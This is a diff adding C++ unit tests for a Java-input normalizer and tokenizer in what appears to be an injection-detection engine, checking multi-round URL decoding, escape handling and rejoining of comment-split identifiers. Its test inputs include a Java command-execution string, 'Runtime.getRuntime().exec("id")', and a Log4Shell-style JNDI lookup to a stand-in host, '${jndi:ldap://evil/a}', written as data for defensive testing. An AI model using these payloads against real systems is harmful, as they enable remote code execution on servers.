@@ -1,0 +1,82 @@
+#include "internal/engine/java/java_normalize.h"
+
+#include <gtest/gtest.h>
+
+namespace quarn::engine {
+namespace {
+
+TEST(JavaNormalize, DecodingSteps) {
+  struct Case {
+    std::string in, want;
+  } cases[] = {
+      {"%2541", "A"},                  // twice encoded: two rounds
+      {"%252541", "A"},                // three rounds
+      {"%25252541", "%41"},            // a fourth layer survives the three rounds
+      {"a+b%zz%4", "a+b%zz%4"},        // "+" and broken escapes stay
+      {"\\u0041\\U0041\\u+041", "AAA"},
+      {"x\\u004", "x\\u004"},          // too short
+      {"\\uu0041", "\\uu0041"},        // only one "u"
+      {"a\\u0000b", "ab"},             // escaped NUL disappears
+      {"a\\u00A0b", "a b"},            // NBSP is white space
+      {"\\101", "A"},
+      {"\\1z", "\\1z"},
+      {"\\5", "\\5"},
+      {"\\x41\\X41", "A\\X41"},
+      {"\\xff", "\xC3\xBF"},
+      {"%00a%00", "a"},
+      {" \t a \n\n b\t", "a b"},
+  };
+  for (const auto& c : cases) EXPECT_EQ(normalizeJavaInput(c.in), c.want) << c.in;
+}
+
+std::vector<std::string> values(const std::vector<javaToken>& t) {
+  std::vector<std::string> v;
+  for (const auto& x : t) v.push_back(x.Value);
+  return v;
+}
+
+TEST(JavaTokenizer, TokensAndLiterals) {
+  auto t = tokenizeJava(R"(Runtime.getRuntime().exec("id"))");
+  EXPECT_EQ(values(t), (std::vector<std::string>{"Runtime", ".", "getRuntime", "(", ")", ".", "exec", "(", "\"id\"",
+                                                 ")", ""}));
+  EXPECT_EQ(t.back().Type, javaTokEnd);
+
+  auto j = tokenizeJava("${jndi:ldap://evil/a}");
+  EXPECT_EQ(values(j), (std::vector<std::string>{"${", "jndi", ":", "ldap", ":", ""}));
+  EXPECT_EQ(j[0].Type, javaTokExprOpen);
+
+  auto eq = tokenizeJava("a==b c=d");
+  EXPECT_EQ(values(eq), (std::vector<std::string>{"a", "==", "b", "c", "=", "d", ""}));
+
+  auto nums = tokenizeJava("0x1FL 1e5d 1.5f 1_000 -1 1.2.3");
+  EXPECT_EQ(values(nums), (std::vector<std::string>{"0x1FL", "1e5d", "1.5f", "1_000", "-", "1", "1.2.3", ""}));
+  EXPECT_EQ(nums[4].Type, javaTokMinus);
+
+  auto str = tokenizeJava(R"("a\"b" 'open)");
+  EXPECT_EQ(values(str), (std::vector<std::string>{R"("a\"b")", "'open", ""}));
+
+  auto misc = tokenizeJava("$x $ # % `tick` /*c*/ \xC3\xA9");
+  EXPECT_EQ(misc[0].Type, javaTokIdent);
+  EXPECT_EQ(misc[1].Type, javaTokIdent);
+  EXPECT_EQ(misc[2].Type, javaTokHash);
+  EXPECT_EQ(misc[3].Type, javaTokPercent);
+  EXPECT_EQ(misc[4].Value, "`tick`");
+  EXPECT_EQ(misc[5].Value, "\xC3\x83");  // byte 0xC3 as U+00C3
+  EXPECT_EQ(misc[6].Value, "\xC2\xA9");
+
+  std::string many;
+  for (int i = 0; i < 600; ++i) many += "; ";
+  auto capped = tokenizeJava(many);
+  EXPECT_EQ(capped.size(), 513u);
+  EXPECT_EQ(capped.back().Type, javaTokEnd);
+}
+
+TEST(JavaTokenizer, MergeAdjacentIdentifiers) {
+  auto m = javaMergeAdjacentIdents(tokenizeJava("new Foo( Run/**/time"));
+  EXPECT_EQ(values(m), (std::vector<std::string>{"newFoo", "(", "Runtime", ""}));
+  auto one = javaMergeAdjacentIdents({{javaTokEnd, ""}});
+  EXPECT_EQ(one.size(), 1u);
+}
+
+}  // namespace
+}  // namespace quarn::engine
